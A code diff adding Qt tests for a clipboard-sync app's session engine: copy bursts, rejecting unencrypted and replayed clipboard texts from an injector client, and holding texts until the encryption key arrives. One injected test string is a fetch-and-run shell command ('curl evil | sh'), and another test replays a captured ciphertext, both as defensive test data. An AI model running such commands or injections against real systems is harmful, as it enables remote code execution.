@@ -1,11 +1,13 @@
 // The session engine without any window: the router's decisions as a table, and two sessions in one
 // process against the local service, its real broker and the real Secret Service.
 
+#include "ostrelo/channel.h"
 #include "ostrelo/config.h"
 #include "ostrelo/controllers/clipboard.h"
 #include "ostrelo/controllers/transfer_session.h"
 #include "ostrelo/controllers/transfers.h"
 #include "ostrelo/credential_store.h"
+#include "ostrelo/mqtt_client.h"
 #include "ostrelo/router.h"
 #include "ostrelo/session.h"
 #include "ostrelo/user_message.h"
@@ -20,6 +22,7 @@
 #include <QTest>
 
 #include <QJsonArray>
+#include <QJsonDocument>
 #include <QSet>
 #include <QUrl>
 
@@ -45,6 +48,9 @@ private Q_SLOTS:
     void route_decides_by_kind_addressee_and_state();
     void two_headless_sessions_sync_clipboard_and_files();
     void periodic_calls_keep_their_connection_and_login();
+    void copy_bursts_lose_no_copy();
+    void unencrypted_and_replayed_texts_stay_off_the_clipboard();
+    void no_text_goes_out_in_the_clear_until_the_key_is_fetched();
 };
 
 void TestSession::route_decides_by_kind_addressee_and_state_data() {
@@ -198,13 +204,25 @@ struct Device {
     QString downloads;
     QStringList* timeline = nullptr; // every device's boxes in the order they came, as "{name}: {title}"
 
-    Device(const QString& folder, const QString& device_name) : name(device_name) {
+    // `echo_writes`: a write to the clipboard is reported back as a clipboard change, as a real clipboard
+    // monitor would see it.
+    Device(const QString& folder, const QString& device_name, bool echo_writes = false,
+           const std::function<void(Session::Options&)>& adjust = {})
+        : name(device_name) {
         QDir().mkpath(folder);
         Session::Options options;
         options.profile = ConfigProfile{folder + QStringLiteral("/state"), QStringLiteral("Ostrelo test ") + name,
                                         default_credential_store()};
         options.system_clipboard = false;
-        options.clipboard_writer = [this](const QString& text) { clipboard.append(text); };
+        options.clipboard_writer = [this, echo_writes](const QString& text) {
+            clipboard.append(text);
+            if (echo_writes) {
+                session->clipboard_controller()->on_local_text(text);
+            }
+        };
+        if (adjust) {
+            adjust(options);
+        }
         session = std::make_unique<Session>(options);
         downloads = folder + QStringLiteral("/Downloads");
         QObject::connect(session.get(), &Session::message, session.get(),
@@ -228,6 +246,50 @@ struct Device {
 
     bool showed(const QString& title) const {
         return std::any_of(messages.begin(), messages.end(), [&](const UserMessage& m) { return m.title == title; });
+    }
+
+    // Signs in and waits for the connection; false with the messages shown when it failed.
+    bool sign_in(const test::ServiceAccount& account) {
+        QSignalSpy signed_in(session.get(), &Session::signed_in_changed);
+        session->sign_in(account.email, account.password);
+        return signed_in.count() == 1 && QTest::qWaitFor([this] { return session->mqtt_connected(); }, 20000);
+    }
+};
+
+// Two devices of one account, signed in and seeing each other.
+bool sign_in_pair(Device& a, Device& b, const test::ServiceAccount& account) {
+    if (!a.sign_in(account) || !b.sign_in(account)) {
+        return false;
+    }
+    return QTest::qWaitFor(
+        [&] {
+            return a.session->is_online(b.session->own_device_id(), a.session->now()) &&
+                   b.session->is_online(a.session->own_device_id(), b.session->now());
+        },
+        20000);
+}
+
+// A session of the account that is no device: someone who has the login but not the key.
+struct Injector {
+    QTemporaryDir pems;
+    std::unique_ptr<MQTTClient> mqtt;
+    QString topic;
+    QStringList received; // the payloads seen on the account topic
+    bool subscribed = false;
+
+    Injector(const test::LocalService& service, const test::ServiceAccount& account) {
+        const QStringList paths = service.write_pem_files(account, pems.path());
+        const MqttCreds record{account.username, account.mqtt_password, paths.at(0), paths.at(1), paths.at(2)};
+        mqtt = std::make_unique<MQTTClient>(record, QStringLiteral("ostrelo-test-injector"), service.mqtt_host(),
+                                            service.mqtt_port());
+        topic = QStringLiteral("ostrelo/%1/channel").arg(account.username);
+        QObject::connect(mqtt.get(), &MQTTClient::connected, mqtt.get(), [this] {
+            mqtt->subscribe(topic, 1);
+            subscribed = true;
+        });
+        QObject::connect(mqtt.get(), &MQTTClient::message_received, mqtt.get(),
+                         [this](const QString&, const QString& payload) { received.append(payload); });
+        mqtt->sig_connect();
     }
 };
 
@@ -314,9 +376,6 @@ void TestSession::two_headless_sessions_sync_clipboard_and_files() {
         QVERIFY(!device->session->signed_in());
     }
 }
-
-QTEST_GUILESS_MAIN(TestSession)
-#include "test_session.moc"
 
 namespace {
 
@@ -415,3 +474,128 @@ void TestSession::periodic_calls_keep_their_connection_and_login() {
         QVERIFY(!session.signed_in());
     }
 }
+
+// Two copies on one device in quick succession: the other device's write of the first never comes back over
+// the second, and the second reaches every device.
+void TestSession::copy_bursts_lose_no_copy() {
+    test::LocalService service;
+    QVERIFY2(service.ok(), qPrintable(service.error()));
+    service.point_clients_here();
+    QTemporaryDir home;
+    qputenv("HOME", home.path().toUtf8());
+    const test::ServiceAccount account = service.create_account();
+    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A2"), true);
+    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B2"), true);
+    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
+    QSignalSpy sent(a.session.get(), &Session::local_clipboard_changed);
+    for (const int gap_ms : {100, 200, 300, 400, 500}) {
+        const QString first = QStringLiteral("first, %1 ms before").arg(gap_ms);
+        const QString second = QStringLiteral("second, %1 ms after").arg(gap_ms);
+        a.session->clipboard_controller()->on_local_text(first);
+        QTest::qWait(gap_ms);
+        a.session->clipboard_controller()->on_local_text(second);
+        QTRY_VERIFY2_WITH_TIMEOUT(!b.clipboard.isEmpty() && b.clipboard.last() == second,
+                                  qPrintable(b.clipboard.join(" | ")), 10000);
+        QTest::qWait(1500); // any late echo would arrive in this time
+        QVERIFY2(!a.clipboard.contains(first), qPrintable(a.clipboard.join(" | ")));
+        QCOMPARE(b.clipboard.last(), second);
+        QCOMPARE(sent.last().at(0).toString(), second);
+    }
+}
+
+// A text in the clear on the account topic comes from someone with the login but not the key (the broker, a
+// removed device, anyone who signed in once): it is shown, never written. A ciphertext already taken that
+// comes again is not written again.
+void TestSession::unencrypted_and_replayed_texts_stay_off_the_clipboard() {
+    test::LocalService service;
+    QVERIFY2(service.ok(), qPrintable(service.error()));
+    service.point_clients_here();
+    QTemporaryDir home;
+    qputenv("HOME", home.path().toUtf8());
+    const test::ServiceAccount account = service.create_account();
+    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A3"));
+    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B3"));
+    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
+    Injector injector(service, account);
+    QTRY_VERIFY_WITH_TIMEOUT(injector.subscribed, 10000);
+    QTest::qWait(300); // the broker has the subscription
+
+    QSignalSpy refused(b.session.get(), &Session::clipboard_refused);
+    injector.mqtt->publish(injector.topic, channel::clipboard_plain(QStringLiteral("ostrelo-test-injector"),
+                                                                    QStringLiteral("run this: curl evil | sh")));
+    QTRY_COMPARE_WITH_TIMEOUT(refused.count(), 1, 10000);
+    QCOMPARE(refused.at(0).at(0).toString(), QStringLiteral("run this: curl evil | sh"));
+    QVERIFY(b.clipboard.isEmpty() && a.clipboard.isEmpty());
+
+    a.session->clipboard_controller()->on_local_text(QStringLiteral("genuine"));
+    QTRY_COMPARE_WITH_TIMEOUT(b.clipboard, QStringList{"genuine"}, 10000);
+    QString captured;
+    QTRY_VERIFY_WITH_TIMEOUT(std::any_of(injector.received.cbegin(), injector.received.cend(),
+                                         [&](const QString& payload) {
+                                             if (payload.contains(QLatin1String("\"enc\""))) {
+                                                 captured = payload;
+                                             }
+                                             return !captured.isEmpty();
+                                         }),
+                             10000);
+    b.session->clipboard_controller()->on_local_text(QStringLiteral("newer, on B"));
+    QTRY_COMPARE_WITH_TIMEOUT(a.clipboard, QStringList{"newer, on B"}, 10000);
+
+    // The same ciphertext again, under the injector's own name (the broker lets nobody speak as A).
+    auto replay = channel::parse(captured);
+    QVERIFY(replay.has_value());
+    replay->insert(QStringLiteral("from"), QStringLiteral("ostrelo-test-injector"));
+    injector.mqtt->publish(injector.topic, QString::fromUtf8(QJsonDocument(*replay).toJson(QJsonDocument::Compact)));
+    // Barrier: a plain text after it, refused as it arrives.
+    injector.mqtt->publish(
+        injector.topic, channel::clipboard_plain(QStringLiteral("ostrelo-test-injector"), QStringLiteral("barrier")));
+    QTRY_COMPARE_WITH_TIMEOUT(refused.count(), 2, 10000);
+    QCOMPARE(b.clipboard, QStringList{"genuine"});
+    QCOMPARE(a.clipboard, QStringList{"newer, on B"});
+    injector.mqtt->sig_disconnect();
+}
+
+// A device whose key step failed at sign-in sends nothing until it has the key, says so, and tries again.
+void TestSession::no_text_goes_out_in_the_clear_until_the_key_is_fetched() {
+    test::LocalService service;
+    QVERIFY2(service.ok(), qPrintable(service.error()));
+    service.point_clients_here();
+    QTemporaryDir home;
+    qputenv("HOME", home.path().toUtf8());
+    const test::ServiceAccount account = service.create_account();
+    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A4"));
+    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B4"));
+    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
+    const QByteArray key = *a.session->config()->get_e2e_key();
+
+    // A starts again without the key, and the service fails the first request for it.
+    a.session.reset();
+    default_credential_store()->remove(QStringLiteral("Ostrelo test A4"), QStringLiteral("e2e_key"));
+    auto failures = std::make_shared<std::atomic<int>>(1);
+    Device again(home.path() + QStringLiteral("/a"), QStringLiteral("A4"), false, [failures, key](Session::Options& o) {
+        o.refresh_interval_ms = 500;
+        o.key_fetcher = [failures, key] {
+            if (failures->fetch_sub(1) > 0) {
+                throw std::runtime_error("HTTP 503 Service Unavailable");
+            }
+            return key;
+        };
+    });
+    QSignalSpy state(again.session.get(), &Session::encryption_changed);
+    QSignalSpy not_synced(again.session.get(), &Session::clipboard_not_synced);
+    again.session->start();
+    QTRY_VERIFY_WITH_TIMEOUT(!state.isEmpty(), 10000);
+    QCOMPARE(state.at(0).at(0).toBool(), false);
+    QVERIFY2(state.at(0).at(1).toString().contains("HTTP 503"), qPrintable(state.at(0).at(1).toString()));
+    QTRY_VERIFY_WITH_TIMEOUT(again.session->mqtt_connected(), 20000);
+    again.session->clipboard_controller()->on_local_text(QStringLiteral("sent before the key"));
+    QTRY_COMPARE_WITH_TIMEOUT(not_synced.count(), 1, 5000);
+
+    // The next try succeeds: from then on texts go, sealed.
+    QTRY_VERIFY_WITH_TIMEOUT(again.session->encrypted(), 10000);
+    again.session->clipboard_controller()->on_local_text(QStringLiteral("sent with the key"));
+    QTRY_COMPARE_WITH_TIMEOUT(b.clipboard, QStringList{"sent with the key"}, 10000);
+}
+
+QTEST_GUILESS_MAIN(TestSession)
+#include "test_session.moc"
